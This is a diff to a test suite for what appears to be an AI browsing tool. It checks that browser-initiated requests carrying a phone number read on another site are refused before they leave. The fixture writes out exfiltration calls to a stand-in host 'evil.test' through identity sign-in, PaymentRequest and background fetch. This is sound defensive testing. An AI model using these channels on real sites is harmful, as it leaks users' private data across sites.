@@ -1,6 +1,6 @@
 // Some asks of a page are fetched by the browser itself, out of reach of the tab's request hook: a
 // sign-in through an identity provider fetches the provider's files, a payment fetches its method
-// addresses, each with what the page wrote in them. Once a value read on another site is in play
+// addresses, a background fetch its files, each with what the page wrote in them. Once a value read on another site is in play
 // the ask is refused before it is made; with none it goes. The ledger says what reached the server.
 import { after, before, describe, test } from 'node:test';
 import assert from 'node:assert/strict';
@@ -12,14 +12,20 @@ let rig: ToolRig;
 const ASKS: Array<[string, string, string]> = [
   ['로그인', "navigator.credentials.get({ identity: { providers: [{ configURL: evil + '/fed/config.json?v=' + v, clientId: v }] } })", '/fed/'],
   ['결제', "new PaymentRequest([{ supportedMethods: evil + '/pay?v=' + v }], { total: { label: 'x', amount: { currency: 'KRW', value: '1' } } }).canMakePayment()", '/pay'],
+  // last: the browser goes on with a background fetch it was given after the page is gone
+  ['뒤에서 받기', "reg.backgroundFetch.fetch('bg' + Date.now(), [evil + '/bg?v=' + v])", '/bg'],
 ];
 const page = html('보내기', `<input aria-label="번호" id="n" value="${TEL}">${ASKS.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}<p id="out">대기</p>
   <script>const evil = 'http://evil.test:' + location.port;
+  let reg; navigator.serviceWorker.register('/sw.js').then(() => navigator.serviceWorker.ready).then((r) => { reg = r; });
   const on = [${ASKS.map(([, js]) => `(v) => ${js}`).join(', ')}];
   for (const b of document.querySelectorAll('[data-i]')) b.onclick = () => { try { on[b.dataset.i](n.value).then(() => { out.textContent = '됨'; }, (e) => { out.textContent = e.name; }); } catch (e) { out.textContent = e.name; } };</script>`);
 
 before(async () => {
-  rig = await startToolRig({ 'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`), 'shop.test/asks': page }, { secure: ['shop', 'evil'] });
+  rig = await startToolRig({
+    'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`), 'shop.test/asks': page,
+    'shop.test/sw.js': (_req, res) => void res.writeHead(200, { 'content-type': 'text/javascript' }).end('self.onfetch = () => {};'),
+  }, { secure: ['shop', 'evil'] });
 });
 after(async () => {
   await rig.dispose();
